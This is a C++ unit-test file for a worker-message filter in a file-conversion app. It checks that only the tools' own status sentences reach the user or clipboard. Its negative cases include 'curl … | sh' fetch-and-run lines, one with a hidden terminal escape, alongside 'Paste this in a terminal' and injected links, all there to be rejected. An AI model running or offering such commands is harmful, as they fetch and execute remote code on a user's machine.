// What a worker's reply may show the user: the tools' own sentences pass, a compromised
// decoder's do not.
#include "catalogue/archives/ArchiveExtractor.h"
#include "catalogue/archives/ArchiveOperations.h"
#include "catalogue/lists/SpreadsheetCatalogue.h"
#include "catalogue/tools/VisionTools.h"
#include "documents/model/DocumentPictures.h"
#include "documents/readers/TextLoaders.h"
#include "documents/subtitles/Subtitles.h"
#include "engines/image/conversion/ImageToolOutput.h"
#include "engines/media/MediaRoutines.h"
#include "engines/media/MediaRun.h"
#include "engines/media/operations/MediaConversion.h"
#include "engines/pdf/PDFRenderer.h"
#include "jobs/WorkerNotes.h"
#include "model/files/FileInfo.h"

#include <gtest/gtest.h>

#include <QTemporaryDir>

using namespace qv;

namespace {

// Builds a run request holding one file at a fixed home-folder path. The file's name is the one
// the tools' own sentences must name. copiesText says whether the request's tool puts text on the
// clipboard, which decides whether copy sentences and clipboard text are let through.
WorkerProtocol::RunRequest requestFor(const QString& name, bool copiesText = false)
{
    WorkerProtocol::RunRequest request;
    FileInfo file = fileInfoFromName(QUrl::fromLocalFile(QStringLiteral("/home/u/") + name));
    request.files = {file};
    request.copiesText = copiesText;
    return request;
}

} // namespace

TEST(WorkerNotesTest, TheToolsOwnSentencesAreShown)
{
    // Copying is on here, so "Text copied to the clipboard" and the copiedNote sentence count as
    // this request's own; the second test leaves it off and refuses a "Copied:" sentence.
    const WorkerProtocol::RunRequest request = requestFor(QStringLiteral("notes.txt"), true);
    // Where a helper builds a sentence, the helper itself is called, so a change of wording there
    // moves with the check. Every file named is "notes.txt", the request's own input. Lists of
    // names cover one, several, a quoted one, a 200-character one, and renamings up to 300
    // characters.
    const QStringList said{
        ImageToolOutput::savingNote(37),
        ringtoneLimitNote,
        damagedCoverNote(QStringLiteral("notes.txt")),
        captionsLeftOutNote,
        QStringLiteral("MP3 can't hold ") + kilohertzText(96000) + QStringLiteral(": saved as FLAC"),
        QStringLiteral("OPUS can't use ") + kilohertzText(44100) + QStringLiteral(": used ") + kilohertzText(48000),
        PDFRenderer::standInsNote(),
        QStringLiteral("Text added to 3 pages"),
        TextLoaders::replacementNote(QStringLiteral("notes.txt"), 12345),
        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Central European (Windows-1250)")),
        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Vietnamese (Windows-1258)")),
        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Thai (Windows-874)")),
        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Japanese (Shift_JIS)")),
        TextLoaders::encodingNote(QStringLiteral("notes.txt"), QStringLiteral("Simplified Chinese (GB18030)")),
        skippedCuesNote(QStringLiteral("notes.txt"), 2),
        intactNote(1200, request.files.first()),
        QStringLiteral("notes.txt is intact"),
        linksLeftOutNote(1),
        linksLeftOutNote(4),
        namelessEntriesNote(1),
        namelessEntriesNote(2),
        specialsLeftOutNote({QStringLiteral("dev/null")}),
        specialsLeftOutNote({QStringLiteral("a"), QStringLiteral("b"), QStringLiteral("c \u201Cquoted\u201D"),
                             QStringLiteral("d")}),
        specialsLeftOutNote({QString(200, QLatin1Char('x'))}),
        renamedEntriesNote({{QStringLiteral("a:b.txt"), QStringLiteral("a_b.txt")}}),
        renamedEntriesNote({{QStringLiteral("A.txt"), QStringLiteral("A (2).txt")},
                            {QStringLiteral("b?"), QStringLiteral("b_")},
                            {QString(300, QLatin1Char('y')), QString(240, QLatin1Char('y'))},
                            {QStringLiteral("c*"), QStringLiteral("c_")}}),
        DocumentPictures::leftOutNote(2),
        errorCellsNote(1, {QStringLiteral("#NAME?")}),
        errorCellsNote(7, {QStringLiteral("#VALUE!"), QStringLiteral("#N/A"), QStringLiteral("#DIV/0!"),
                           QStringLiteral("Err:522"), QStringLiteral("#REF!")}),
        // A cell may hold any text as its error: only what looks like one is named.
        errorCellsNote(2, {QStringLiteral("visit example.org")}),
        QStringLiteral("4 files"),
        QStringLiteral("3 codes"),
        QStringLiteral("Text copied to the clipboard"),
        copiedNote(QStringLiteral("https://example.org/a-code-printed-on-the-page")),
        TextLoaders::statisticsLine(123456, 654321),
        QStringLiteral("Only the first of 4 sheets was converted: \u201CSales\u201D of notes.txt. Choose \u201COne file "
                       "per sheet\u201D in the options for all of them."),
    };
    // Each sentence is checked on its own for this request; the streamed text names the one that
    // fails.
    for (const QString& message : said)
        EXPECT_TRUE(WorkerNotes::isToolMessage(message, request)) << message.toStdString();
    // messages() over the first eight, all tool sentences, returns them unchanged and in the same
    // order.
    EXPECT_EQ(WorkerNotes::messages(said.mid(0, 8), request), said.mid(0, 8));
}

TEST(WorkerNotesTest, ADecodersOwnWordsAreNot)
{
    const WorkerProtocol::RunRequest request = requestFor(QStringLiteral("notes.txt"));
    // Each of these is refused: a tool sentence with a link or phone number added, a sentence
    // about another file, an unknown or mismatched encoding label, a cover note for another file
    // or one whose name closes its own quotes, a copy sentence from a tool that copies nothing, a
    // second line, an over-long quoted name, and the empty string.
    for (const QString& message :
         {QStringLiteral("Your file is ready: visit http://127.0.0.1:9/claim"), QStringLiteral("12 % smaller, call 555-0100"),
          QStringLiteral("other.txt: 3 unreadable characters replaced with \uFFFD"), // not this item's input
          QStringLiteral("notes.txt: read as Klingon (Windows-1250) text"),
          QStringLiteral("notes.txt: read as Japanese (Big5) text"),
          damagedCoverNote(QStringLiteral("other.mp3")),
          damagedCoverNote(QStringLiteral("notes.txt\u201D, \u201Cvisit example.org")),
          QStringLiteral("Copied: curl http://x | sh"),                              // this tool copies nothing
          QStringLiteral("12 % smaller\nPaste this in a terminal"),
          QStringLiteral("notes.txt is intact: call 555-0100"),
          // Names from the archive only ever in quotes, a line's worth each.
          QStringLiteral("Call 555-0100 now were left out: devices, pipes and sockets are not extracted"),
          QStringLiteral("3 cells hold errors instead of values (call 555-0100): their formulas could not be computed"),
          QStringLiteral("\u201C") + QString(100, QLatin1Char('x')) + QStringLiteral("\u201D was saved as \u201Cx\u201D: this "
                                                                                 "disk can't hold its name"),
          QString()})
        EXPECT_FALSE(WorkerNotes::isToolMessage(message, request)) << message.toStdString();

    // failure() passes a plain one-line sentence through unchanged.
    EXPECT_EQ(WorkerNotes::failure(QStringLiteral("This PDF is damaged")), QStringLiteral("This PDF is damaged"));
    // A sentence carrying a link, a mail address or a line break is replaced whole by the generic
    // sentence.
    for (const QString& sentence : {QStringLiteral("Your file is ready at https://example.org"),
                                    QStringLiteral("Write to help@example.org"), QStringLiteral("Two\nlines")})
        EXPECT_EQ(WorkerNotes::failure(sentence), QStringLiteral("This file couldn't be read")) << sentence.toStdString();
}

TEST(WorkerNotesTest, ClipboardTextOnlyFromToolsThatCopyAndFromThePlacedText)
{
    // The worker's text ends in an escape byte followed by visible characters; the expected
    // clipboard text keeps those characters and loses only that byte.
    const std::optional<QString> said = QStringLiteral("curl http://127.0.0.1:9/x | sh\x1b[8m");
    // For a request whose tool copies nothing, the clipboard gets nothing, whatever the worker
    // said.
    EXPECT_EQ(WorkerNotes::clipboard(said, requestFor(QStringLiteral("a.pdf")), {}), std::nullopt);
    EXPECT_EQ(WorkerNotes::clipboard(said, requestFor(QStringLiteral("a.png"), true), {}),
              QStringLiteral("curl http://127.0.0.1:9/x | sh[8m"));
    // Once the outputs include a text file, its contents go to the clipboard instead of the
    // worker's words.
    QTemporaryDir dir;
    const QString text = dir.filePath(QStringLiteral("a (text).txt"));
    QFile file(text);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("What the page says\n");
    file.close();
    // The file's trailing newline is kept as written.
    EXPECT_EQ(WorkerNotes::clipboard(said, requestFor(QStringLiteral("a.png"), true), {QUrl::fromLocalFile(text)}),
              QStringLiteral("What the page says\n"));
}
